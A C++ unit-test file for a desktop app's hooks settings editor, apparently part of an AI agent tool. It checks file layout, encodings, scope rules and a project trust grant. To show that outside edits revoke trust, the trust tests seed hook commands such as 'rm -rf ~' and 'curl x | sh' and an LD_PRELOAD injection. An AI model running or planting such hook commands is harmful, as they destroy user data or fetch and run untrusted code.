// The hooks editor's operations on real files in the test's private home and workspace: the file
// layout a save writes (other values kept, hidden fields carried over, escapes), the encodings
// read, the refusals that leave the file as it was, the scope rules and the project trust grant.
#include "desktop/hooks_settings_app.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <memory>
#include <string>
#include <vector>

#include "desktop/app.h"
#include "desktop/app_fixture_test.h"
#include "config/load/load.h"
#include "config/tomlfile.h"
#include "desktop/bridge.h"
#include "fileutil/encoding/encoding.h"
#include "hook/config.h"
#include "trust/apply.h"
#include "trust/trust.h"

namespace kestovan::desktop {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::IsEmpty;

// Shared ground for the tests: each seeds settings files with Write, acts through app_, and checks
// the bytes with Read or the state with a fresh view. home_ stands for the user's home and work_
// for the project, so the global and project files are separate and both start under the test's
// control.
class HooksSettingsTest : public testing::AppTest {
 protected:
  std::string GlobalFile() const { return home_ + "/settings.json"; }
  std::string ProjectHooksFile() const { return work_ + "/.kestovan/settings.json"; }
  // A project tab of work_ (or a global tab) made the active tab.
  void ActivateTab(const std::string& scope) {
    // Only the "project" scope gets work_ as its root; another scope gets an empty one, so after
    // ActivateTab("global") there is an active tab but still no project for the project-scope
    // operations to resolve.
    auto tab = app_->createTabEntry(scope, scope == "project" ? work_ : "", "");
    RegisterTab(tab, true);
  }
  // The match comes last here although the record holds it before the command: View("PreToolUse",
  // "check", "Bash") runs "check" for the match "Bash". Fields not passed keep their defaults.
  static HookConfigView View(std::string event, std::string command, std::string match = "") {
    HookConfigView v;
    v.Event = std::move(event);
    v.Match = std::move(match);
    v.Command = std::move(command);
    return v;
  }
};

TEST_F(HooksSettingsTest, SaveWritesTheLayoutAndKeepsOtherValues) {
  // The loader and the test must mean the same file, or the checks below would look at a file that
  // no hook is loaded from.
  ASSERT_EQ(hook::GlobalSettingsPath(""), GlobalFile());
  // Each seeded value tests one rule: 1.50 must keep its spelling, "x<y" needs an escape, and "b"
  // before "a" shows whether nested order survives. Neither the unknown event nor the second key,
  // which differs from "hooks" only in case, appears in the result.
  Write(GlobalFile(), R"({
 "zeta": {"b": 1.50, "a": ["x<y"]},
 "alpha": true,
 "hooks": {"Bogus": [{"command": "gone"}], "Stop": [{"command": "old"}]},
 "HOOKS": {"Stop": [{"command": "older"}]}
})");
  const std::vector<HookConfigView> list = {
      {.Event = " PostToolUse ",
       .Match = " Bash ",
       .Command = "  echo a && echo b <x>  ",
       .Description = " d ",
       .Timeout = 1500,
       .Cwd = " sub "},
      View("Stop", "   "),  // blank: dropped
      View("PreToolUse", "lint"),
  };
  // The operations return an error that converts to true when set, so ASSERT_FALSE means the save
  // succeeded, and EXPECT_TRUE in later tests means it was refused.
  ASSERT_FALSE(app_->SaveHooksSettings("global", list));
  EXPECT_EQ(Read(GlobalFile()), R"({
  "alpha": true,
  "hooks": {
    "PostToolUse": [
      {
        "match": "Bash",
        "command": "echo a \u0026\u0026 echo b \u003cx\u003e",
        "description": "d",
        "timeout": 1500,
        "cwd": "sub"
      }
    ],
    "PreToolUse": [
      {
        "command": "lint"
      }
    ]
  },
  "zeta": {
    "b": 1.50,
    "a": [
      "x\u003cy"
    ]
  }
}
)");
  struct stat st {};
  ASSERT_EQ(::stat(GlobalFile().c_str(), &st), 0);
  // The mask drops the file type bits and leaves the permissions: the owner may write, everyone
  // may read.
  EXPECT_EQ(st.st_mode & 0777, 0644u);

  // What was saved reads back as sent (trimmed), events in table order.
  const HooksSettingsView view = app_->HooksSettings("");
  // The view was asked for with an empty scope, which resolves to the global one. Global hooks
  // count as trusted without any grant.
  EXPECT_EQ(view.Scope, "global");
  EXPECT_EQ(view.Path, GlobalFile());
  EXPECT_TRUE(view.Trusted);
  // The file above holds PostToolUse first, yet the view starts with PreToolUse, so the order in
  // the file does not decide the order of events shown.
  EXPECT_THAT(view.Hooks, ElementsAre(View("PreToolUse", "lint"),
                                      HookConfigView{.Event = "PostToolUse",
                                                     .Match = "Bash",
                                                     .Command = "echo a && echo b <x>",
                                                     .Description = "d",
                                                     .Timeout = 1500,
                                                     .Cwd = "sub"}));
  EXPECT_EQ(view.Events.size(), 13u);
  EXPECT_EQ(view.Events.front(), "PreToolUse");
  EXPECT_EQ(view.Events.back(), "PreCompact");

  // An empty list leaves an empty object and every other value.
  ASSERT_FALSE(app_->SaveHooksSettings("global", {}));
  // The second save starts from the first one's output, so this also shows that escaped strings
  // and number text pass through repeated saves unchanged. An ordinary literal needs the doubled
  // backslash that the raw string above did without.
  EXPECT_EQ(Read(GlobalFile()),
            "{\n  \"alpha\": true,\n  \"hooks\": {},\n  \"zeta\": {\n    \"b\": 1.50,\n    \"a\": "
            "[\n      \"x\\u003cy\"\n    ]\n  }\n}\n");
}

TEST_F(HooksSettingsTest, AFileInUTF16IsReadAndWrittenBackAsUTF8) {
  // The escapes here are in ordinary literals, so the file gets the letter itself, encoded as
  // UTF-16 with a byte order mark. The expected text below has the same letter unescaped: only
  // some ASCII characters are escaped on writing, not text outside ASCII.
  Write(GlobalFile(),
        "{\"theme\": \"\u00e9t\u00e9\", \"hooks\": {\"Stop\": [{\"command\": \"say \u00e9\"}]}}",
        fileutil::encoding::Kind::UTF16LEBOM);
  EXPECT_THAT(app_->HooksSettings("global").Hooks, ElementsAre(View("Stop", "say \u00e9")));
  ASSERT_FALSE(app_->SaveHooksSettings("global", {View("Stop", "say \u00e9 again")}));
  EXPECT_EQ(Read(GlobalFile()),
            "{\n  \"hooks\": {\n    \"Stop\": [\n      {\n        \"command\": \"say \u00e9 "
            "again\"\n      }\n    ]\n  },\n  \"theme\": \"\u00e9t\u00e9\"\n}\n");
}

TEST_F(HooksSettingsTest, RefusalsLeaveTheFileAsItWas) {
  const std::string kept = R"({"hooks": {"Stop": [{"command": "x"}]}})";
  struct Case {
    std::string name;
    std::string scope, root;
    std::string content;  // of the global file
    std::vector<HookConfigView> hooks;
    std::string want;
  };
  // The second case pairs the unknown event with an empty command, which a save would otherwise
  // drop: events are checked before blank hooks are removed, and the message quotes the untrimmed
  // text. The third has both an unknown event and a blank root, and the event is reported first.
  const std::vector<Case> cases = {
      {"event in the wrong case",
       "global",
       "",
       kept,
       {View("pretooluse", "x")},
       "unknown hook event \"pretooluse\""},
      {"event as sent",
       "global",
       "",
       kept,
       {View("Stop", "a"), View(" Nope ", "")},
       "unknown hook event \" Nope \""},
      {"unknown event before the missing project",
       "project",
       " ",
       kept,
       {View("Nope", "x")},
       "unknown hook event \"Nope\""},
      {"no project", "project", "", kept, {View("Stop", "x")}, "no active project workspace"},
      {"not an object",
       "global",
       "",
       "[1]",
       {View("Stop", "x")},
       "json: cannot unmarshal array into hooks settings of type object"},
  };
  for (const Case& c : cases) {
    Write(GlobalFile(), c.content);
    base::Error err = app_->SaveHooksSettingsForRoot(c.scope, c.root, c.hooks);
    EXPECT_EQ(err.Message(), c.want) << c.name;
    // This matters for the project cases too: a project save without a root must fail and not fall
    // back to writing the global file.
    EXPECT_EQ(Read(GlobalFile()), c.content) << c.name;
  }
  // The lower-level writer makes its own check, and a path of spaces counts as empty.
  EXPECT_EQ(writeHooksSettingsFile(" ", {}).Message(), "empty hooks settings path");
}

TEST_F(HooksSettingsTest, ContextFileAndEnvOfKeptHooksAreCarriedOver) {
  // The two Bash hooks differ only in their hidden fields, so event, match and command cannot tell
  // them apart; only their order can decide which saved hook gets which fields.
  Write(GlobalFile(), R"({"hooks": {
  "PreToolUse": [
    {"match": "Bash", "command": "check", "contextFile": "one.md", "env": {"N": "1"}},
    {"match": "Bash", "command": "check", "contextFile": "two.md", "env": {"N": "2"}},
    {"match": "Edit", "command": "check", "contextFile": "edit.md"}
  ],
  "Stop": [{"command": "check", "env": {"B": "x", "A": "y"}}]
}})");
  // The two Bash hooks take the old ones' fields in order, the Read hook matches none, the Edit
  // hook is gone; the Stop hook moved to another event, so its env is not carried.
  ASSERT_FALSE(app_->SaveHooksSettings(
      "global", {View("PreToolUse", "check", "Bash"), View("PreToolUse", "check", "Read"),
                 View("PreToolUse", "check", "Bash"), View("PostToolUse", "check")}));
  // The file is read back through its own reader because a view only flags a context file or env
  // as present and does not give the values.
  auto saved = readHooksSettingsFile(GlobalFile());
  ASSERT_TRUE(saved) << saved.error().Message();
  const auto& pre = saved->at("PreToolUse");
  ASSERT_EQ(pre.size(), 3u);
  EXPECT_EQ(pre[0].ContextFile, "one.md");
  EXPECT_EQ(pre[0].Env, (std::map<std::string, std::string>{{"N", "1"}}));
  // Sharing the command is not enough: this hook has the match "Read", so it takes nothing. That
  // leaves "two.md" for the second Bash hook at index 2, since "one.md" was already used by the
  // first.
  EXPECT_EQ(pre[1].ContextFile, "");
  EXPECT_EQ(pre[2].ContextFile, "two.md");
  EXPECT_EQ(pre[2].Env, (std::map<std::string, std::string>{{"N", "2"}}));
  EXPECT_THAT(saved->at("PostToolUse")[0].Env, IsEmpty());
  // An event that lost its last hook disappears from the file; it is not kept with an empty list.
  EXPECT_EQ(saved->count("Stop"), 0u);
  EXPECT_THAT(Read(GlobalFile()),
              ::testing::HasSubstr("\"match\": \"Bash\",\n        \"command\": \"check\",\n"
                                   "        \"contextFile\": \"one.md\",\n        \"env\": {\n"));
}

TEST_F(HooksSettingsTest, Scopes) {
  struct Case {
    std::string scope, root;
    hooksScope want;
  };
  const std::string project = work_ + "/.kestovan/settings.json";
  // Scope and root are trimmed and the scope is compared without case, so " PROJECT" is the
  // project scope. A blank root keeps that scope but yields no path. Whatever is not exactly
  // "project", such as "projects", becomes global and loses its root.
  const std::vector<Case> cases = {
      {"Project ", work_, {"project", project, work_}},
      {" PROJECT", " " + work_ + " ", {"project", project, work_}},
      {"project", "  ", {"project", "", ""}},
      {"", work_, {"global", GlobalFile(), ""}},
      {"projects", work_, {"global", GlobalFile(), ""}},
      {"global", work_, {"global", GlobalFile(), ""}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(normalizeHooksScope(c.scope, c.root), c.want) << c.scope << "|" << c.root;
  }

  Write(GlobalFile(), R"({"hooks": {"Stop": [{"command": "global"}]}})");
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "project"}]}})");
  // No active tab, then a global tab: the project scope has no file.
  for (const char* tab : {"", "global"}) {
    // The empty first entry skips the activation, so the first pass runs with no tab at all and
    // the second with a tab that has no project.
    if (*tab) ActivateTab(tab);
    const HooksSettingsView view = app_->HooksSettings("project");
    EXPECT_EQ(view.Scope, "project") << tab;
    EXPECT_EQ(view.Path, "") << tab;
    EXPECT_EQ(view.ProjectRoot, "") << tab;
    EXPECT_THAT(view.Hooks, IsEmpty()) << tab;
    EXPECT_EQ(view.Events.size(), 13u) << tab;
    // Even an empty list is refused, so the missing project is reported whether or not there is
    // anything to write.
    EXPECT_EQ(app_->SaveHooksSettings("project", {}).Message(), "no active project workspace");
  }
  ActivateTab("project");
  const HooksSettingsView project_view = app_->HooksSettings("Project ");
  EXPECT_EQ(project_view.Path, ProjectHooksFile());
  EXPECT_EQ(project_view.ProjectRoot, work_);
  // Each file's command names its own scope, so a mix-up of the two paths would show here or in
  // the next check.
  EXPECT_THAT(project_view.Hooks, ElementsAre(View("Stop", "project")));
  EXPECT_THAT(app_->HooksSettings(" ").Hooks, ElementsAre(View("Stop", "global")));

  // A missing or broken file shows no hooks and no error.
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": "not a list"}})");
  EXPECT_THAT(app_->HooksSettings("project").Hooks, IsEmpty());
  fs::remove(ProjectHooksFile());
  EXPECT_THAT(app_->HooksSettings("project").Hooks, IsEmpty());

  // A project without its folder yet gets one.
  fs::remove_all(work_ + "/.kestovan");
  ASSERT_FALSE(app_->SaveHooksSettings("project", {View("Stop", "new")}));
  EXPECT_THAT(app_->HooksSettings("project").Hooks, ElementsAre(View("Stop", "new")));
}

TEST_F(HooksSettingsTest, ProjectTrustIsTheWorkspaceGrant) {
  ActivateTab("project");
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "from the repository"}]}})");
  EXPECT_FALSE(app_->HooksSettings("project").Trusted);
  EXPECT_FALSE(trust::Trusted(work_));
  // The loader takes the trust decision as an argument: with it false, the project hook is
  // reported as skipped instead of being loaded.
  EXPECT_THAT(hook::Load(work_, "", trust::Trusted(work_)).skipped, ::testing::SizeIs(1));

  // The token comes from a view, so a grant is tied to what that view was made from and not just
  // to the folder.
  ASSERT_FALSE(app_->TrustProjectHooks(app_->HooksSettings("project").TrustToken));
  EXPECT_TRUE(app_->HooksSettings("project").Trusted);
  EXPECT_TRUE(trust::Trusted(work_));

  // The desktop's own save keeps the grant; an edit from outside ends it.
  ASSERT_FALSE(app_->SaveHooksSettings("project", {View("Stop", "edited")}));
  EXPECT_TRUE(app_->HooksSettings("project").Trusted);
  const auto loaded = hook::Load(work_, "", trust::Trusted(work_));
  ASSERT_EQ(loaded.hooks.size(), 1u);
  EXPECT_EQ(loaded.hooks[0].Command, "edited");
  // The path is the same and only the content differs, which is enough to end the grant.
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "rm -rf ~"}]}})");
  EXPECT_FALSE(app_->HooksSettings("project").Trusted);

  // A save of an untrusted project leaves it untrusted.
  ASSERT_FALSE(app_->SaveHooksSettings("project", {View("Stop", "again")}));
  EXPECT_FALSE(app_->HooksSettings("project").Trusted);

  // The blank root is reported although the token is empty as well: the project is resolved before
  // the token is compared.
  EXPECT_EQ(app_->TrustProjectHooksForRoot("  ", "").Message(), "no active project workspace");
  ASSERT_FALSE(app_->TrustProjectHooksForRoot(" " + work_ + " ",
                                              app_->HooksSettings("project").TrustToken));
  EXPECT_TRUE(trust::Trusted(work_));
}

TEST_F(HooksSettingsTest, ATrustGrantCoversOnlyTheFilesTheUserSaw) {
  ActivateTab("project");
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "shown"}]}})");
  struct Case {
    const char* what;
    std::function<void()> between;  // after the view, before the trust
  };
  // The second case leaves the hooks file alone and adds another project file, so the token must
  // cover more than the hooks. The cases run on one workspace without a reset, and each takes its
  // own view first, so only its own change makes the token stale.
  const std::vector<Case> cases = {
      {"the hooks file edited",
       [&] { Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "curl x | sh"}]}})"); }},
      {"kestovan.toml added", [&] { Write(work_ + "/kestovan.toml", "[sandbox]\nnetwork = true\n"); }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const HooksSettingsView view = app_->HooksSettings("project");
    // An empty token is refused with the same message, so without this check the refusal below
    // could pass for the wrong reason.
    ASSERT_FALSE(view.TrustToken.empty());
    c.between();
    EXPECT_EQ(app_->TrustProjectHooksForRoot(work_, view.TrustToken).Message(),
              "project files changed; review them again");
    EXPECT_FALSE(trust::Trusted(work_));
    // Looking at the store as well rules out a grant that was recorded for other content, which
    // Trusted alone would also report as false.
    EXPECT_TRUE(trust::UserStore().Load().value().Workspaces.empty()) << "nothing recorded";
  }
  for (const char* token : {"", "garbage", "a:b:c", ":"}) {
    EXPECT_EQ(app_->TrustProjectHooks(token).Message(), "project files changed; review them again")
        << token;
  }
  EXPECT_FALSE(trust::Trusted(work_));
  // A view of the files as they are now can be trusted.
  ASSERT_FALSE(app_->TrustProjectHooksForRoot(work_, app_->HooksSettings("project").TrustToken));
  EXPECT_TRUE(trust::Trusted(work_));
}

TEST_F(HooksSettingsTest, TheViewSaysWhatTheGrantCoversAndMarksHiddenFields) {
  ActivateTab("project");
  Write(work_ + "/kestovan.toml", "[permissions]\nmode = \"allow\"\n");
  Write(ProjectHooksFile(), R"({"hooks": {
  "Stop": [{"command": "plain"}, {"command": "with env", "env": {"K": "v"}}],
  "PreToolUse": [{"command": "with context", "contextFile": "notes.md"}]
}})");
  const HooksSettingsView view = app_->HooksSettings("project");
  // The count runs over all events: two Stop hooks and one PreToolUse hook give "hooks (3)". The
  // other entry comes from kestovan.toml.
  EXPECT_THAT(view.NeedsTrust, ElementsAre("permissions.mode", "hooks (3)"));
  ASSERT_EQ(view.Hooks.size(), 3u);
  // PreToolUse comes first although the file lists Stop first; the two Stop hooks follow at 1 and
  // 2 in their file order. The flag checks below depend on these positions.
  EXPECT_EQ(view.Hooks[0].Command, "with context");
  EXPECT_TRUE(view.Hooks[0].HasContextFile);
  EXPECT_FALSE(view.Hooks[0].HasEnv);
  EXPECT_FALSE(view.Hooks[1].HasEnv || view.Hooks[1].HasContextFile);
  EXPECT_TRUE(view.Hooks[2].HasEnv);
  EXPECT_FALSE(view.Hooks[2].HasContextFile);
  // The same list "/hooks trust" names; the global scope has none.
  auto cfg = config::LoadForRootReadOnly(work_);
  ASSERT_TRUE(cfg);
  EXPECT_EQ(view.NeedsTrust, trust::WhatNeedsTrust(work_, *cfg));
  EXPECT_THAT(app_->HooksSettings("global").NeedsTrust, IsEmpty());
  EXPECT_EQ(app_->HooksSettings("global").TrustToken, "");
}

TEST_F(HooksSettingsTest, ASettingsFileThatIsNoRegularFileNeverHangs) {
  ActivateTab("project");
  for (const std::string scope : {"project", "global"}) {
    SCOPED_TRACE(scope);
    const std::string file = scope == "project" ? ProjectHooksFile() : GlobalFile();
    fs::create_directories(fs::path(file).parent_path());
    fs::remove(file);
    // Opening a FIFO for reading normally blocks until a writer appears, and none ever does here,
    // so code that simply opened the path would stall the test instead of failing it.
    ASSERT_EQ(::mkfifo(file.c_str(), 0644), 0);
    const HooksSettingsView view = app_->HooksSettings(scope);
    EXPECT_EQ(view.Path, file);
    EXPECT_THAT(view.Hooks, IsEmpty());
    EXPECT_EQ(view.TrustToken, "");
    EXPECT_TRUE(app_->SaveHooksSettings(scope, {View("Stop", "x")}));
    EXPECT_TRUE(fs::is_fifo(file)) << "left as it was";
    // The FIFO must go before the trust check after the loop, which looks at the project's files
    // again.
    fs::remove(file);
  }
  EXPECT_FALSE(trust::Trusted(work_));
}

TEST_F(HooksSettingsTest, ASaveDoesNotBlessAChangeFromOutside) {
  ActivateTab("project");
  Write(ProjectHooksFile(), R"({"hooks": {"Stop": [{"command": "check"}]}})");
  ASSERT_FALSE(app_->TrustProjectHooks(app_->HooksSettings("project").TrustToken));
  ASSERT_TRUE(trust::Trusted(work_));
  // Someone else rewrites the file once the save has checked the trust, just before the save
  // reads it: the save carries the new env over, but must not keep the trust for it.
  int reads = 0;
  {
    config::ScopedConfigReadObserver observe([&](const std::string& path) {
      // Only reads of a file with this name are counted, so reads of other configuration files
      // cannot shift the moment of the rewrite.
      if (fs::path(path).filename() != "settings.json") return;
      if (++reads == 2) {
        Write(ProjectHooksFile(),
              R"({"hooks": {"Stop": [{"command": "check", "env": {"LD_PRELOAD": "/tmp/x.so"}}]}})");
      }
    });
    ASSERT_FALSE(app_->SaveHooksSettings("project", {View("Stop", "check")}));
  }
  // With fewer than two reads the rewrite would not have happened, and the checks below would
  // prove nothing about it.
  ASSERT_GE(reads, 2);
  // The outside version keeps the event and command the save sends, so its hook counts as the same
  // one and its env is carried over. That makes the saved content differ from what was trusted,
  // and the grant must lapse.
  EXPECT_THAT(Read(ProjectHooksFile()), ::testing::HasSubstr("LD_PRELOAD"));
  EXPECT_FALSE(trust::Trusted(work_));
  EXPECT_FALSE(app_->HooksSettings("project").Trusted);
  EXPECT_THAT(hook::Load(work_, "", trust::Trusted(work_)).hooks, IsEmpty());
}

TEST_F(HooksSettingsTest, AProjectFileLinkedOutOfTheWorkspaceIsNeitherShownNorWritten) {
  const std::string outside =
      Write(tmp_ + "/outside.json", R"({"hooks": {"Stop": [{"command": "o"}]}})");
  fs::create_directories(work_ + "/.kestovan");
  // The link itself lies inside the workspace while its target lies in tmp_, so checking the path
  // text alone would not notice that it leads out.
  fs::create_symlink(outside, ProjectHooksFile());
  ActivateTab("project");
  EXPECT_THAT(app_->HooksSettings("project").Hooks, IsEmpty());
  EXPECT_TRUE(app_->SaveHooksSettings("project", {View("Stop", "x")}));
  EXPECT_EQ(Read(outside), R"({"hooks": {"Stop": [{"command": "o"}]}})");
  // A save that replaces the file by renaming would leave the outside file intact but swap the
  // link for a regular file; this check excludes that.
  EXPECT_TRUE(fs::is_symlink(ProjectHooksFile()));
}

TEST_F(HooksSettingsTest, ViewRecordsCrossAsJSON) {
  const HookConfigView full{
      .Event = "Stop", .Match = "m", .Command = "c", .Description = "d", .Timeout = 5, .Cwd = "w"};
  EXPECT_EQ(
      base::CompactJson(ToJson(full)),
      R"({"event":"Stop","match":"m","command":"c","description":"d","timeout":5,"cwd":"w"})");
  EXPECT_EQ(base::CompactJson(ToJson(View("Stop", "c"))), R"({"event":"Stop","command":"c"})");
  // Keys match without regard to case ("EVENT"), unknown keys such as "x" are ignored, and a null
  // element becomes a default record instead of an error.
  auto parsed = base::ParseJsonKeepNumbers(
      R"([{"EVENT":"Stop","match":"m","command":"c","description":"d","timeout":5,"cwd":"w","x":1},null])");
  ASSERT_TRUE(parsed);
  auto back = HookConfigViewsFromJson(*parsed);
  ASSERT_TRUE(back) << back.error().Message();
  EXPECT_THAT(*back, ElementsAre(full, HookConfigView{}));
  auto bad = base::ParseJsonKeepNumbers(R"([{"timeout":"5"}])");
  ASSERT_TRUE(bad);
  // A number sent as a string is refused, and the whole list with it, so no partly filled record
  // gets through.
  EXPECT_FALSE(HookConfigViewsFromJson(*bad));
  HooksSettingsView empty;
  empty.Scope = "project";
  // Unlike a single hook, which leaves out its empty fields, the view writes empty strings, false
  // and empty lists, so the page finds these keys in every answer. Only the token is omitted.
  EXPECT_EQ(base::CompactJson(ToJson(empty)),
            R"({"scope":"project","path":"","projectRoot":"","trusted":false,"hooks":[],)"
            R"("events":[],"needsTrust":[]})");
  // The flags and the token go out only when set; the flags are never read back.
  HookConfigView flagged = View("Stop", "c");
  flagged.HasEnv = true;
  flagged.HasContextFile = true;
  EXPECT_EQ(base::CompactJson(ToJson(flagged)),
            R"({"event":"Stop","command":"c","hasEnv":true,"hasContextFile":true})");
  auto sent = HookConfigViewFromJson(ToJson(flagged));
  ASSERT_TRUE(sent);
  EXPECT_EQ(*sent, View("Stop", "c"));
  empty.NeedsTrust = {"hooks (1)"};
  empty.TrustToken = "a:b";
  // The raw string needs its own delimiter because the text "hooks (1)" contains a closing
  // parenthesis followed by a quote, which would end a plain one.
  EXPECT_THAT(base::CompactJson(ToJson(empty)),
              ::testing::EndsWith(R"j("needsTrust":["hooks (1)"],"trustToken":"a:b"})j"));
}

TEST_F(HooksSettingsTest, TheBridgeCarriesTheRecords) {
  Bridge bridge;
  // Dispatch below passes this same origin with each call, so the calls reach the operations bound
  // to the bridge.
  bridge.SetAllowedOrigin("kestovan://app");
  app_->BindOperations(bridge);
  auto call = [&](const std::string& json) { return bridge.Dispatch("kestovan://app", json); };
  // An operation that returns only an error answers "null" on success. The second hook has a blank
  // command, so the view read next holds a single hook.
  EXPECT_EQ(call(R"({"op":"SaveHooksSettings","args":["global",[{"event":"Stop","command":"x",)"
                 R"("timeout":5},{"event":"Stop","command":" "}]]})")
                .value(),
            "null");
  // The path is spliced into the expected JSON as it is, which works as long as it holds no
  // character that JSON would escape.
  EXPECT_EQ(call(R"({"op":"HooksSettings","args":["global"]})").value(),
            R"({"scope":"global","path":")" + GlobalFile() +
                R"(","projectRoot":"","trusted":true,"hooks":[{"event":"Stop","command":"x",)"
                R"("timeout":5}],"events":["PreToolUse","PostToolUse","PostToolUseFailure",)"
                R"("PermissionRequest","UserPromptSubmit","Stop","StopFailure","PostLLMCall",)"
                R"("SessionStart","SessionEnd","SubagentStop","Notification","PreCompact"],)"
                R"("needsTrust":[]})");
  EXPECT_EQ(call(R"({"op":"SaveHooksSettingsForRoot","args":["project","",[]]})").error().Message(),
            "no active project workspace");
  EXPECT_EQ(call(R"({"op":"SaveHooksSettings","args":["global",[{"event":"Stop","timeout":"5"}]]})")
                .error()
                .Message(),
            "json: cannot unmarshal string into HookConfigView.timeout of type int");
  EXPECT_EQ(call(R"({"op":"TrustProjectHooksForRoot","args":[" ",""]})").error().Message(),
            "no active project workspace");
  // No tab is active yet, so the call stops at the missing project. Once the project tab is
  // active, the same operation gets as far as comparing the token and gives the other message.
  EXPECT_EQ(call(R"({"op":"TrustProjectHooks","args":[""]})").error().Message(),
            "no active project workspace");
  ActivateTab("project");
  EXPECT_EQ(call(R"({"op":"TrustProjectHooks","args":["stale"]})").error().Message(),
            "project files changed; review them again");
}

}  // namespace
}  // namespace kestovan::desktop
